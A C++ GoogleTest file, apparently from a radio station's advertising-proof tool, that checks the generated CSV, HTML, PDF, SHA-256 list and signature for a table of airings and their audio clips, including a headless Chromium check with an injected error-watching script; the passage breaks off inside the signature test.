/*
 * Writes the proof of a small table of airings into a temporary folder and reads every output
 * back: the CSV and page as text, the PDF through pdftotext, the page in Chromium, the hash list
 * through sha256::Conferir and its signature also through openssl. The fixture's folder is both
 * where the clips are and where the proof goes. A test normally calls preencher, then changes the
 * rows, the outcomes or the fixture's settings, then calls gravar, which copies the outcomes onto
 * the rows and writes. Smaller tests call the result text, the key and the coverage period
 * directly.
 */
#include "proof/Comprovante.h"

#include "audit/ModeloIrradiacoes.h"
#include "audit/TabelaRelIrradiacao.h"
#include "common/EmAndamento.h"
#include "proof/Assinatura.h"
#include "proof/ListaSha256.h"
#include "proof/NomeComprovante.h"

#include "support/Mp3Fixture.h"

#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QProcess>
#include <QRegularExpression>
#include <QStandardPaths>
#include <QTemporaryDir>
#include <QUrl>

#include <gtest/gtest.h>

#include <memory>

namespace {

namespace R = relirradiacao;
using TSituacao = clipes::TResultadoLinha::Situacao;

// The clip names, the proof's stem and the expected texts spell this day out (01-03-16, 010316,
// 01/03/2016), so changing it means changing them as well.
const QDate kDia(2016, 3, 1);

// A "clip" of 60 s from 14:04:40 (the spot logged at 14:05:10, 30 s in) and a
// table of two airings: that one, and one whose clip failed.
class ComprovanteTest : public ::testing::Test
{
protected:
    // GoogleTest builds a new fixture for each test, so each starts with a fresh folder holding
    // just this one real MP3. The failed clip, kFalho, has no file.
    void SetUp() override
    {
        ASSERT_TRUE(dir.isValid());
        Mp3Fixture fx(dir.path());
        Mp3Fixture::Recording r;
        r.start = QDateTime(kDia, QTime(14, 4, 40));
        r.seconds = 60;
        r.name = kClipe;
        fx.write(r);
    }

    // Fills the table and also resets resultados, so a test that alters an outcome has to do so
    // after this call.
    void preencher(TModeloIrradiacoes &t)
    {
        const auto linha = [&](const QString &hora, const QString &certo) {
            const int l = t.append();
            // The code is the row index plus one: row 0 is airing 1. Tests find their rows in the
            // CSV and the PDF by this number.
            t.setValor(l, R::HOR_CODIGO, l + 1);
            t.setValor(l, R::HOR_DATA, QDateTime(kDia, QTime(0, 0)));
            t.setValor(l, R::HOR_BREAK, hora.left(5));
            t.setValor(l, R::HOR_HORTOCADO, hora);
            t.setValor(l, R::COM_TEMPO, "00:30");
            t.setValor(l, R::CLI_NOME, kCliente);
            t.setValor(l, R::ARQUIVO_CERTO, certo);
        };
        // Covering recording 14:05:00-14:05:20: the clip starts 20 s before it.
        linha("14:05:10", "010316140500a010316140520.mp3");
        linha("16:00:00", "010316155000a010316160000.mp3");
        // Outcomes are matched to airings by position: the first belongs to the 14:05:10 row, the
        // second to the 16:00:00 row.
        resultados = {{TSituacao::Gerado, kClipe, {}, -20, {}, {}},
                      {TSituacao::Falhou, kFalho, QStringLiteral("o encoder parou"), 0, {}, {}}};
    }

    // Each airing carries its clip's outcome, as GerarClipes leaves it.
    void anotarClipes(TModeloIrradiacoes &t) const
    {
        // Rows past the end of resultados get a default outcome, so a test may append rows without
        // adding outcomes for them.
        for (int l = 0; l < t.count(); ++l)
            t.setClipe(l, l < resultados.size() ? resultados[l] : clipes::TResultadoLinha{});
    }

    // The default moment is fixed, so the output doesn't depend on the clock, and lies years after
    // the airings, so it doesn't cut the coverage period. An empty pastaOrigem means a proof
    // without the coverage section.
    comprovante::TResultado gravar(TModeloIrradiacoes &t, const QString &pastaOrigem = {},
                                   const QDateTime &geradoEm = QDateTime(QDate(2026, 1, 2),
                                                                         QTime(3, 4, 5)))
    {
        // Filled by position, so the values must follow the field order of TCabecalho; the window
        // and the key are set by name afterwards.
        comprovante::TCabecalho cab{kEmissora,  "joão",   "123",      material,
                                    "Prova - ", geradoEm, pastaOrigem};
        cab.segundosAntes = cab.segundosDepois = segundosJanela;
        cab.chaveAssinatura = chave;
        // Has to come before the write: GravarComprovante receives no list of outcomes, only the
        // table whose rows carry them.
        anotarClipes(t);
        return comprovante::GravarComprovante(t, cab, dir.path(),
                                              [this](const QString &l) { log << l; });
    }

    // Uses EXPECT because an ASSERT cannot return from a function with a result. A file that
    // doesn't open records a failure and reads as empty text.
    QString ler(const QString &nome) const
    {
        QFile f(QDir(dir.path()).filePath(nome));
        EXPECT_TRUE(f.open(QIODevice::ReadOnly)) << nome.toStdString();
        return QString::fromUtf8(f.readAll());
    }

    QTemporaryDir dir;
    // Lines from the log callback, added to by every gravar of the test and not cleared between
    // calls.
    QStringList log;
    QList<clipes::TResultadoLinha> resultados;
    QString chave;           // the signing key's file; empty: not signed
    int segundosJanela = 60; // each side of the airings' clip windows
    QString material;        // the material chosen; empty: none
    // Curly quotes and spaces make this name need percent-encoding in the page's player address.
    const QString kClipe = QStringLiteral("Prova - 01-03-16 14h05 “spot”.mp3");
    const QString kFalho = QStringLiteral("Prova - 01-03-16 16h00.mp3");
    // Double quotes, an apostrophe and accents, so that every proof written with this name has to
    // escape it for the page and the CSV.
    const QString kCliente = QStringLiteral("João \"Calçados\" D'Ávila");
    const QString kEmissora = QStringLiteral("Rádio \"Zelta\" D'Água FM");
    // The clips' prefix, then the first and last day of the airings; both are the same day here.
    const QString kRaiz = QStringLiteral("Prova - Comprovante 01-03-16 a 01-03-16");
};

TEST_F(ComprovanteTest, WritesTheFourFilesAndSaysSoInTheLog)
{
    std::unique_ptr<TModeloIrradiacoes> t(R::novaTabela());
    preencher(*t);
    const comprovante::TResultado r = gravar(*t);
    EXPECT_EQ(r.raiz, kRaiz);
    EXPECT_TRUE(r.falhas.isEmpty()) << r.falhas.join('\n').toStdString();
    // The order matters as well as the names: the hash list comes last because it covers the other
    // three files, which must be finished by then.
    EXPECT_EQ(log, QStringList({"  >> " + kRaiz + ".pdf...", "  >> " + kRaiz + ".html...",
                                "  >> " + kRaiz + ".csv...", "  >> " + kRaiz + ".sha256..."}));
    const sha256::TConferencia c = sha256::Conferir(QDir(dir.path()).filePath(kRaiz + ".sha256"));
    EXPECT_TRUE(c.ok()) << c.erro.toStdString() << c.linhasFalha().join('\n').toStdString();
    // The PDF, the page, the CSV and the one clip that exists. The list cannot hold its own hash,
    // and the failed clip has no file to hash.
    EXPECT_EQ(c.conferidos, 4);
}

// Each airing carries its own clip: an airing without a recording between
// two with clips leaves each clip's hash and name on its own row.
TEST_F(ComprovanteTest, EachClipStaysOnItsOwnAiring)
{
    const QString segundo = QStringLiteral("Prova - 01-03-16 16h00.mp3");
    ASSERT_TRUE(QFile::copy(QDir(dir.path()).filePath(kClipe), QDir(dir.path()).filePath(segundo)));
    QFile f(QDir(dir.path()).filePath(segundo));
    ASSERT_TRUE(f.open(QIODevice::Append));
    // The second clip starts as a copy of the first, so without extra bytes both would have the
    // same hash and swapped hashes would go unnoticed.
    f.write(QByteArray(417, '\0')); // another hash
    f.close();
    TModeloIrradiacoes t;
    preencher(t);
    // A row the search found no recording for goes between the two.
    TIrradiacao sem = t.irradiacao(1);
    sem.horHortocado = QStringLiteral("15:00:00");
    sem.gravacao.emplace();
    t.append(sem);
    // The copied airing still had code 2; code 3 tells it apart in the checks below.
    t.setValor(2, R::HOR_CODIGO, 3);
    std::unique_ptr<TModeloIrradiacoes> ordem(R::novaTabela());
    // Puts the rows in the order of codes 1, 3, 2, so neither the row index nor the code can stand
    // in for the clip's own place.
    for (const int r : {0, 2, 1})
        ordem->append(t.irradiacao(r));
    // Outcomes are set straight on the rows and row 1 gets none. The fixture's gravar is avoided
    // because it would overwrite them by position from resultados.
    ordem->setClipe(0, {TSituacao::Gerado, kClipe, {}, -20, {}, {}});
    ordem->setClipe(2, {TSituacao::Gerado, segundo, {}, 0, {}, {}});
    const comprovante::TCabecalho cab{kEmissora, "joão", "", "", "Prova - ", {}, {}};
    comprovante::GravarComprovante(*ordem, cab, dir.path(), [](const QString &) {});

    const QStringList csv = ler(kRaiz + ".csv").split('\n');
    // A header line and three airings; the checks below index up to csv[3].
    ASSERT_GE(csv.size(), 4);
    const auto hash = [&](const QString &nome) {
        return QString::fromLatin1(*sha256::DoArquivo(dir.path(), nome));
    };
    EXPECT_TRUE(csv[1].startsWith("1,")) << csv[1].toStdString();
    EXPECT_TRUE(csv[1].endsWith("," + kClipe + "," + hash(kClipe) + ",Gerado"))
        << csv[1].toStdString();
    EXPECT_TRUE(csv[2].startsWith("3,")) << csv[2].toStdString();
    // Three commas in a row are an empty clip name and an empty hash before the outcome, so the
    // columns stay in place.
    EXPECT_TRUE(csv[2].endsWith(",,,Sem gravação")) << csv[2].toStdString();
    EXPECT_TRUE(csv[3].startsWith("2,")) << csv[3].toStdString();
    EXPECT_TRUE(csv[3].endsWith("," + segundo + "," + hash(segundo) + ",Gerado"))
        << csv[3].toStdString();
}

TEST_F(ComprovanteTest, AClipMissingOnDiskIsListedAsFailedAndNotHashed)
{
    std::unique_ptr<TModeloIrradiacoes> t(R::novaTabela());
    preencher(*t);
    // Removed after the outcome was filled in, so the row still says the clip was made and only a
    // look at the disk can tell otherwise.
    ASSERT_TRUE(QFile::remove(QDir(dir.path()).filePath(kClipe)));
    gravar(*t);
    const QString lista = ler(kRaiz + ".sha256");
    EXPECT_FALSE(lista.contains(kClipe)) << lista.toStdString();
    EXPECT_TRUE(
        ler(kRaiz + ".csv")
            .contains("Falha ao gerar " + kClipe + ": o clipe não está na pasta de destino"));
    // The other airing's clip had already failed, so no row is left that could have a player.
    EXPECT_FALSE(ler(kRaiz + ".html").contains("<audio"));
}

TEST_F(ComprovanteTest, PlayerStartsAFewSecondsBeforeTheLoggedSpot)
{
    std::unique_ptr<TModeloIrradiacoes> t(R::novaTabela());
    preencher(*t);
    gravar(*t);
    // Spot 30 s into the clip; the player starts 5 s earlier.
    EXPECT_TRUE(
        ler(kRaiz + ".html")
            .contains("src=\"" + QString::fromLatin1(QUrl::toPercentEncoding(kClipe)) + "#t=25\""));
    // The spot starts 30 s into the clip and lasts 00:30, hence from 0:30 to 1:00.
    EXPECT_TRUE(ler(kRaiz + ".html").contains("de 0:30 a 1:00 do clipe"));
}

// The proof's row says how whole a clip is: "Gerado" only for a clip that
// holds its whole window without damage.
TEST_F(ComprovanteTest, TheRowOfAClipSaysWhichPartItHoldsAndTheDamageInIt)
{
    const QString parte = QStringLiteral("contém só de 14:04:40 a 14:05:40: as gravações não "
                                         "cobrem todo o intervalo de 13:55:10 a 14:15:10");
    const QString dano = QStringLiteral("gravação 010316140500a010316140520.mp3 danificada em "
                                        "14:05:02: 0,3 s de áudio trocados por silêncio");
    const struct
    {
        const char *caso;
        QString parte;
        QStringList danos;
        QString situacao;
    } casos[] = {
        {"whole", {}, {}, QStringLiteral("Gerado")},
        {"part of its window", parte, {}, QStringLiteral("Gerado em parte: ") + parte},
        {"damage outside the airing", {}, {dano}, QStringLiteral("Gerado; ") + dano},
        {"both", parte, {dano}, QStringLiteral("Gerado em parte: ") + parte + "; " + dano},
    };
    for (const auto &c : casos) {
        std::unique_ptr<TModeloIrradiacoes> t(R::novaTabela());
        preencher(*t);
        // Changed after preencher, which has just put the plain outcome back, so nothing carries
        // over from the previous case.
        resultados[0].parte = c.parte;
        resultados[0].danos = c.danos;
        // Clears the previous case's proof. With its files still there the next run would take
        // another stem, such as one ending in _02, and ler would read the old files.
        for (const QString &nome : QDir(dir.path()).entryList({"Prova - Comprovante*"}))
            QFile::remove(QDir(dir.path()).filePath(nome));
        gravar(*t);
        const QStringList csv = ler(kRaiz + ".csv").split('\n');
        // A cell is quoted when it holds a comma: the damage text has one in "0,3 s", while the
        // text for a partial clip has none. Either form is accepted.
        EXPECT_TRUE(csv[1].endsWith(",\"" + c.situacao + "\"") || csv[1].endsWith(',' + c.situacao))
            << c.caso << ": " << csv[1].toStdString();
        // The plain outcome is checked in the CSV alone; the page is searched for the italic note
        // that the other outcomes add.
        if (c.situacao != QStringLiteral("Gerado")) {
            EXPECT_TRUE(ler(kRaiz + ".html").contains("<i>" + c.situacao.toHtmlEscaped() + "</i>"))
                << c.caso;
        }
    }
}

// Fields a search adds after the fourteen are carried by name in the table;
// the proof says the check's verdict in words on the airing's row.
TEST_F(ComprovanteTest, ExtraFieldsOfTheTableAreCarriedAndTheMeasuredStartShaded)
{
    TModeloIrradiacoes t;
    preencher(t);
    // These columns are addressed by name instead of by an R:: constant.
    t.setValor(0, "AUDIO_SITUACAO", "Confirmado");
    t.setValor(0, "AUDIO_INICIO", "14:05:20.400");
    // The measured start less the logged time: 14:05:20.400 - 14:05:10 = 10.4 s, or 10400 ms.
    t.setValor(0, "AUDIO_DESVIO_MS", "10400");
    t.setValor(1, "AUDIO_SITUACAO", "Não encontrado");
    t.setValor(1, "COBERTURA", "gravação curta");
    gravar(t);
    const QStringList csv = ler(kRaiz + ".csv").split('\n');
    EXPECT_TRUE(csv[0].endsWith(
        ",ARQUIVO_PROXIMO,AUDIO_SITUACAO,AUDIO_INICIO,AUDIO_DESVIO_MS,AUDIO_SEMELHANCA,"
        "AUDIO_DURACAO_OUVIDA,AUDIO_ANDAMENTO,COBERTURA,ARQUIVO_CLIPE,SHA256_CLIPE,SITUACAO_CLIPE"))
        << csv[0].toStdString();
    // The audio fields that were not set stay as empty cells, so the columns after them still
    // match the header.
    EXPECT_TRUE(csv[1].contains(",Confirmado,14:05:20.400,10400,,,")) << csv[1].toStdString();
    // The measured start is 40.4 s into the clip that begins at 14:04:40; 5 s earlier is 35.4,
    // written as #t=35, so the player follows the measured time and not the logged one. Airing 2
    // has both a verdict and a failed clip, and the failure is what its row says.
    const QString html = ler(kRaiz + ".html");
    for (const char *texto : {"<th>Resultado</th>", "<td>Confirmado no áudio às 14:05:20,400</td>",
                              "Falhou: o encoder parou", "medido no áudio", "#t=35\""})
        EXPECT_TRUE(html.contains(QString::fromUtf8(texto))) << texto << html.toStdString();
}

// The outcome of each airing in plain words, from its clip and its verdict.
TEST(ComprovanteResultado, EachOutcomeInPlainWords)
{
    using TA = TSituacaoAudio;
    // An empty audio means that the airing was not checked. The last case pairs a failed clip with
    // a confirmed verdict to show that the failure takes precedence.
    const struct
    {
        const char *caso;
        TSituacao clipe;
        std::optional<TA> audio;
        bool incompleto;
        QString texto;
    } casos[] = {
        {"confirmed", TSituacao::Gerado, TA::Confirmado, false,
         QStringLiteral("Confirmado no áudio às 07:45:37,210")},
        {"not heard", TSituacao::Gerado, TA::NaoEncontrado, false,
         QStringLiteral("Não encontrado no áudio")},
        {"partly heard", TSituacao::Gerado, TA::Parcial, false,
         QStringLiteral("Parcial: 10,0 de 20,0 s no áudio")},
        {"not checked, part", TSituacao::Gerado, std::nullopt, true,
         QStringLiteral("Clipe incompleto: de 07:40:00 a 07:50:00")},
        {"not checked", TSituacao::Gerado, std::nullopt, false, QStringLiteral("Clipe gerado")},
        {"no recording", TSituacao::SemGravacao, std::nullopt, false,
         QStringLiteral("Sem gravação")},
        {"failed", TSituacao::Falhou, TA::Confirmado, false,
         QStringLiteral("Falhou: o encoder parou")},
    };
    for (const auto &c : casos) {
        TIrradiacao irr;
        irr.audio.situacao = c.audio;
        if (c.audio == TA::Confirmado)
            irr.audio.inicio = QTime(7, 45, 37, 210);
        // The two durations are what the text is built from: 10.0 and 20.0 appear as "10,0 de 20,0
        // s", with a decimal comma.
        if (c.audio == TA::Parcial) {
            irr.audio.segundosOuvidos = 10.0;
            irr.audio.segundosMaterial = 20.0;
        }
        comprovante::TLinha l;
        l.clipe.situacao = c.clipe;
        // Set in every case, so a reason that leaked into the text of a clip that didn't fail
        // would break the comparison.
        l.clipe.motivo = QStringLiteral("o encoder parou");
        if (c.incompleto) {
            // The short text is made from parteDe and parteAte; the long sentence in parte must
            // not appear in it.
            l.clipe.parte = QStringLiteral("contém só de 07:40:00 a 07:50:00: ...");
            l.clipe.parteDe = QStringLiteral("07:40:00");
            l.clipe.parteAte = QStringLiteral("07:50:00");
        }
        EXPECT_EQ(comprovante::ResultadoDaIrradiacao(irr, l), c.texto) << c.caso;
    }
}

// The PDF read back as text: every date whole on its airing's row and no
// word broken inside itself, for long client, material and clip names.
TEST_F(ComprovanteTest, PdfReadsWithDatesAndWordsWhole)
{
    const QString pdftotext = QStandardPaths::findExecutable(QStringLiteral("pdftotext"));
    // A missing tool fails the test instead of skipping it, so the PDF can't go unchecked without
    // notice.
    ASSERT_FALSE(pdftotext.isEmpty()) << "pdftotext not found (Debian package poppler-utils)";
    const QString cliente =
        QStringLiteral("Supermercado Bom Preço Liquidação Extraordinária de Verão Ltda");
    material = QStringLiteral("Liquidação Extraordinária de Verão Chamada Trinta Segundos");
    const QString clipe =
        QStringLiteral("Prova - 01-03-16 Liquidação Extraordinária de Verão 14h05 executado.mp3");
    // The file and the outcome's name, set below, have to change together; otherwise the clip
    // would be missing on disk and listed as failed.
    ASSERT_TRUE(QFile::rename(QDir(dir.path()).filePath(kClipe), QDir(dir.path()).filePath(clipe)));
    std::unique_ptr<TModeloIrradiacoes> t(R::novaTabela());
    preencher(*t);
    for (int l = 0; l < t->count(); ++l) {
        t->setValor(l, R::CLI_NOME, cliente);
        // Empties the break in every row, the condition for its column to be left out at the end
        // of this test.
        t->setValor(l, R::HOR_BREAK, "");
    }
    resultados[0].arquivo = clipe;
    t->setValor(0, "AUDIO_SITUACAO", "Confirmado");
    t->setValor(0, "AUDIO_INICIO", "14:05:20.400");
    t->setValor(1, "AUDIO_SITUACAO", "Não encontrado");
    QTemporaryDir arquivo;
    Mp3Fixture(arquivo.path()).write({.start = QDateTime(kDia, QTime(14, 4, 0)), .seconds = 180});
    // The archive folder brings in the coverage, whose heading is among the words looked for
    // below.
    gravar(*t, arquivo.path(), QDateTime(kDia, QTime(16, 5, 0)));

    QProcess p;
    // With -layout the cells of one table row stay on one text line, which the row patterns below
    // depend on; the final "-" sends the text to standard output.
    p.start(pdftotext, {"-layout", QDir(dir.path()).filePath(kRaiz + ".pdf"), "-"});
    ASSERT_TRUE(p.waitForFinished(60000));
    const QString texto = QString::fromUtf8(p.readAllStandardOutput());
    // Each airing's row holds its date, its time and its outcome together.
    static const QRegularExpression linha1(
        QStringLiteral("^\\s*1\\s+01/03/2016\\s+14:05:10\\s.*Confirmado no áudio às 14:05:20,400"),
        QRegularExpression::MultilineOption);
    // The multiline option lets ^ match at each line, and the dot does not cross a line end, so
    // code, date, time and outcome must share one line.
    static const QRegularExpression linha2(
        QStringLiteral("^\\s*2\\s+01/03/2016\\s+16:00:00\\s.*Falhou:"),
        QRegularExpression::MultilineOption);
    EXPECT_TRUE(linha1.match(texto).hasMatch()) << texto.toStdString();
    EXPECT_TRUE(linha2.match(texto).hasMatch()) << texto.toStdString();
    QStringList palavras{QStringLiteral("Confirmado"), QStringLiteral("Cobertura"),
                         QStringLiteral("Resultado")};
    // Names are split at spaces because a cell may wrap between words; only a break inside a word
    // makes one of these searches fail.
    for (const QString &nome : {cliente, material, clipe})
        palavras += nome.split(u' ');
    for (const QString &palavra : palavras)
        EXPECT_TRUE(texto.contains(palavra)) << palavra.toStdString() << "\n"
                                             << texto.toStdString();
    // Matches a day and month whose year doesn't follow at once, as when "01/03/" ends a line and
    // "2016" starts the next.
    static const QRegularExpression quebrada(QStringLiteral("\\d\\d/\\d\\d/(?!\\d{4})"));
    EXPECT_FALSE(quebrada.match(texto).hasMatch()) << texto.toStdString();
    // A column empty in every row (the break here) is left out.
    EXPECT_FALSE(texto.contains(QStringLiteral("Break"))) << texto.toStdString();
}

// Watches a page in the browser: every error event and console.error, and
// what each player's source resolves to (read synchronously, so that the
// result is in the page when Chromium dumps it after the load event). It
// goes into a copy of the page made by the test; the page has no script.
const char *const kVigia = R"(<script>
var erros = [];
window.addEventListener('error', function (e) {
    erros.push(e.message || (e.target && (e.target.src || e.target.outerHTML)) || 'erro');
}, true);
window.addEventListener('securitypolicyviolation', function (e) { erros.push('csp: ' + e.blockedURI); });
var consoleError = console.error;
console.error = function () { erros.push(Array.from(arguments).join(' ')); consoleError.apply(console, arguments); };
window.addEventListener('load', function () {
    var fontes = Array.from(document.querySelectorAll('audio')).map(function (el) {
        var x = new XMLHttpRequest();
        try {
            x.open('GET', el.src.split('#')[0], false);
            x.overrideMimeType('text/plain; charset=x-user-defined');
            x.send();
            return {src: el.getAttribute('src'), bytes: x.responseText.length};
        } catch (e) {
            return {src: el.getAttribute('src'), bytes: -1};
        }
    });
    var pre = document.createElement('pre');
    pre.id = 'resultado-vigia';
    pre.textContent = JSON.stringify({erros: erros, fontes: fontes});
    document.body.appendChild(pre);
});
</script>)";

TEST_F(ComprovanteTest, PageOpensInChromiumFromItsFolderWithEveryPlayerLoadingAndNoError)
{
    const QString chromium = QStandardPaths::findExecutable(QStringLiteral("chromium"));
    ASSERT_FALSE(chromium.isEmpty()) << "chromium not found (Debian package chromium)";
    std::unique_ptr<TModeloIrradiacoes> t(R::novaTabela());
    preencher(*t);
    gravar(*t);

    const QString meta = QStringLiteral("<meta charset=\"utf-8\">");
    QString pagina = ler(kRaiz + ".html");
    // QString::replace does nothing when the text is absent, so without this check the page could
    // be loaded with no watcher in it.
    ASSERT_TRUE(pagina.contains(meta));
    // The script goes right after the charset line, ahead of the players, so its error listeners
    // exist before any of them starts to load.
    pagina.replace(meta, meta + QString::fromUtf8(kVigia));
    // Written beside the original so that the players' relative addresses lead to the same clips.
    const QString vigiada = QDir(dir.path()).filePath(QStringLiteral("vigiada.html"));
    {
        // The inner scope closes the file, and so flushes it, before Chromium reads it.
        QFile f(vigiada);
        ASSERT_TRUE(f.open(QIODevice::WriteOnly));
        f.write(pagina.toUtf8());
    }

    QTemporaryDir perfil;
    QProcess p;
    // File access is allowed so that the watcher's requests can read clips from file addresses.
    // The DOM goes to standard output and the log, console messages included, to standard error;
    // the two are checked separately below.
    p.start(chromium,
            {"--headless", "--no-sandbox", "--disable-gpu", "--allow-file-access-from-files",
             "--user-data-dir=" + perfil.path(), "--enable-logging=stderr", "--v=0", "--dump-dom",
             QUrl::fromLocalFile(vigiada).toString(QUrl::FullyEncoded)});
    ASSERT_TRUE(p.waitForFinished(180000)) << "chromium did not end";
    const QString dom = QString::fromUtf8(p.readAllStandardOutput());
    const QString erro = QString::fromUtf8(p.readAllStandardError());

    static const QRegularExpression re(QStringLiteral("<pre id=\"resultado-vigia\">(.*)</pre>"));
    const auto m = re.match(dom);
    ASSERT_TRUE(m.hasMatch()) << dom.toStdString() << erro.toStdString();
    QString json = m.captured(1);
    // The dump escapes the text of the pre element. The ampersand is undone last; done first, an
    // original "&amp;lt;" would end up as "<" instead of "&lt;".
    json.replace("&lt;", "<").replace("&gt;", ">").replace("&quot;", "\"").replace("&amp;", "&");
    const QJsonObject resultado = QJsonDocument::fromJson(json.toUtf8()).object();
    EXPECT_EQ(resultado["erros"].toArray(), QJsonArray()) << json.toStdString();
    const QJsonArray fontes = resultado["fontes"].toArray();
    // One player, for the one airing with a clip; the failed one has none.
    ASSERT_EQ(fontes.size(), 1) << json.toStdString();
    // The watcher reads each byte as one character, so the length it reports is the file size; a
    // request that failed reports -1.
    EXPECT_EQ(fontes[0]["bytes"].toInteger(), QFileInfo(QDir(dir.path()).filePath(kClipe)).size())
        << json.toStdString();
    for (const QString &linha : erro.split('\n'))
        EXPECT_FALSE(linha.contains(":CONSOLE")) << linha.toStdString();
}

// The proof's coverage lists what touches the clips' windows (ten seconds
// each side of the airings here: 14:05:00-14:05:50 and 15:59:50-16:00:40), not
// the station's whole day: a gap far from the airings stays out, one inside
// a window is listed and said on its airing's row, in the page and the PDF.
TEST_F(ComprovanteTest, CoverageListsOnlyWhatTouchesTheClipsWindows)
{
    using TTrechos = QList<std::pair<QTime, int>>;
    // Recordings are given as start and length in seconds. In the first case 13:00:00 + 20 s
    // leaves a gap from 13:00:20 to 13:00:30, far from both windows. In the second, 14:04:50 + 15
    // s ends at 14:05:05 and the next starts at 14:05:15, a 10 s gap inside the first window. The
    // last recording covers the second window in both cases.
    const struct
    {
        const char *caso;
        TTrechos gravacoes;
        bool listada;
        QString celula; // the first airing's coverage
    } casos[] = {
        {"gap far from the airings",
         {{QTime(13, 0, 0), 20},
          {QTime(13, 0, 30), 30},
          {QTime(14, 4, 50), 70},
          {QTime(15, 59, 40), 70}},
         false,
         QStringLiteral("Completa")},
        {"gap inside a clip's window",
         {{QTime(14, 4, 50), 15}, {QTime(14, 5, 15), 45}, {QTime(15, 59, 40), 70}},
         true,
         QStringLiteral("lacuna 14:05:05–14:05:15")},
    };
    const QString pdftotext = QStandardPaths::findExecutable(QStringLiteral("pdftotext"));
    ASSERT_FALSE(pdftotext.isEmpty()) << "pdftotext not found (Debian package poppler-utils)";
    segundosJanela = 10;
    for (const auto &c : casos) {
        for (const QString &nome : QDir(dir.path()).entryList({"Prova - Comprovante*"}))
            QFile::remove(QDir(dir.path()).filePath(nome));
        std::unique_ptr<TModeloIrradiacoes> t(R::novaTabela());
        preencher(*t);
        QTemporaryDir arquivo;
        Mp3Fixture fx(arquivo.path());
        for (const auto &[inicio, segundos] : c.gravacoes)
            fx.write({.start = QDateTime(kDia, inicio), .seconds = double(segundos)});
        // The proof is dated 16:05, after the last window ends at 16:00:40, so neither window is
        // cut by the moment of the proof.
        gravar(*t, arquivo.path(), QDateTime(kDia, QTime(16, 5, 0)));

        const QString pagina = ler(kRaiz + ".html");
        EXPECT_TRUE(pagina.contains("<h2>Cobertura do arquivo</h2>")) << c.caso;
        EXPECT_TRUE(pagina.contains("Dias de 01/03/2016 a 01/03/2016")) << c.caso;
        // The start of the far gap, which must not appear even though the gap lies on a day the
        // section names.
        EXPECT_FALSE(pagina.contains("13:00:20")) << c.caso << pagina.toStdString();
        // Compares both ways: the row must be there when the gap touches a window and absent when
        // it doesn't.
        EXPECT_EQ(pagina.contains("<td>lacuna</td><td nowrap>01/03/2016 14:05:05</td>"), c.listada)
            << c.caso << pagina.toStdString();
        EXPECT_TRUE(pagina.contains("<td>" + c.celula + "</td>")) << c.caso << pagina.toStdString();

        QProcess p;
        p.start(pdftotext, {QDir(dir.path()).filePath(kRaiz + ".pdf"), "-"});
        ASSERT_TRUE(p.waitForFinished(60000));
        // Joins all white space into single spaces, so a date and time that the PDF wraps over two
        // lines still match.
        const QString texto = QString::fromUtf8(p.readAllStandardOutput()).simplified();
        EXPECT_TRUE(texto.contains("Cobertura do arquivo")) << c.caso;
        EXPECT_FALSE(texto.contains("13:00:20")) << c.caso;
        EXPECT_EQ(texto.contains("01/03/2016 14:05:05"), c.listada)
            << c.caso << texto.toStdString();
    }
}

TEST_F(ComprovanteTest, AWholeArchiveIsSaidToBeWholeAndNoArchiveGivenMeansNoSection)
{
    std::unique_ptr<TModeloIrradiacoes> t(R::novaTabela());
    preencher(*t);
    QTemporaryDir arquivo;
    Mp3Fixture fx(arquivo.path());
    // With the default 60 s on each side, the windows are 14:04:10-14:06:40 and 15:59:00-16:01:30.
    // The recordings run 14:04:00-14:07:00 and 15:58:30-16:02:30, so both are covered in full.
    fx.write({.start = QDateTime(kDia, QTime(14, 4, 0)), .seconds = 180});
    fx.write({.start = QDateTime(kDia, QTime(15, 58, 30)), .seconds = 240});
    gravar(*t, arquivo.path(), QDateTime(kDia, QTime(16, 5, 0)));
    EXPECT_TRUE(ler(kRaiz + ".html").contains("O arquivo está completo nas janelas dos clipes"))
        << ler(kRaiz + ".html").toStdString();

    // Empties the folder, clip included, so that the second proof gets the same stem and ler reads
    // the new page. The missing clip doesn't matter to the check that follows.
    ASSERT_TRUE(QDir(dir.path()).removeRecursively() && QDir().mkpath(dir.path()));
    gravar(*t);
    EXPECT_FALSE(ler(kRaiz + ".html").contains("Cobertura do arquivo"));
}

// The list signed with the station's key: the signature and the public key
// beside it, the key's fingerprint in the PDF and the page, the key file
// 0600. One byte changed in the list or the signature and the check fails,
// and the openssl command alone agrees each time.
TEST_F(ComprovanteTest, TheListIsSignedAndOneByteChangedFailsItsCheck)
{
    const QString openssl = QStandardPaths::findExecutable(QStringLiteral("openssl"));
    ASSERT_FALSE(openssl.isEmpty()) << "openssl not found (Debian package openssl)";
    // The key has a folder of its own, apart from the proof's files.
    QTemporaryDir pastaChave;
    // Setting the path is what makes gravar sign. No file is there yet, so the key is created
    // during that run.
    chave = QDir(pastaChave.path()).filePath("ZeltaAssinatura.pem");
    std::unique_ptr<TModeloIrradiacoes> t(R::novaTabela());
    preencher(*t);
    const comprovante::TResultado r = gravar(*t);
    ASSERT_TRUE(r.falhas.isEmpty()) << r.falhas.join('\n').toStdString();
    // Masks out reading and writing by the owner, which Qt also reports as the current user's
    // rights; any bit left would be execution or access by group or others.
    EXPECT_EQ(QFileInfo(chave).permissions() &
                  ~(QFile::ReadOwner | QFile::WriteOwner | QFile::ReadUser | QFile::WriteUser),
              QFile::Permissions());
    for (const QString &linha : log)
        EXPECT_FALSE(linha.contains("PRIVATE")) << linha.toStdString();

    QString erro;
    // The file exists by now, so this loads the key that signed the proof, to compare its
    // fingerprint with the one printed.
    const auto par = assinatura::TChave::CarregarOuCriar(chave, erro);
    ASSERT_TRUE(par) << erro.toStdString();
    const QString impressao = par->impressaoDigital();
    EXPECT_EQ(impressao.size(), 64 + 15) << impressao.toStdString();
    EXPECT_TRUE(ler(kRaiz + ".html").contains(impressao));
    EXPECT_TRUE(ler(kRaiz + ".pub.pem").startsWith("-----BEGIN PUBLIC KEY-----"));

    const QString lista = QDir(dir.path()).filePath(kRaiz + ".sha256");
    // Checks the list with the program's own code and with openssl, and expects the same verdict
    // from both. A list with a bad signature still counts as signed, which keeps it distinct from
    // one that has no signature.
    const auto conferir = [&](const char *caso, bool valida) {
        const sha256::TConferencia c = sha256::Conferir(lista);
        EXPECT_TRUE(c.assinatura.assinada) << caso;
        EXPECT_EQ(c.assinatura.valida, valida) << caso << c.assinatura.erro.toStdString();
        EXPECT_EQ(c.assinatura.impressao, impressao) << caso;
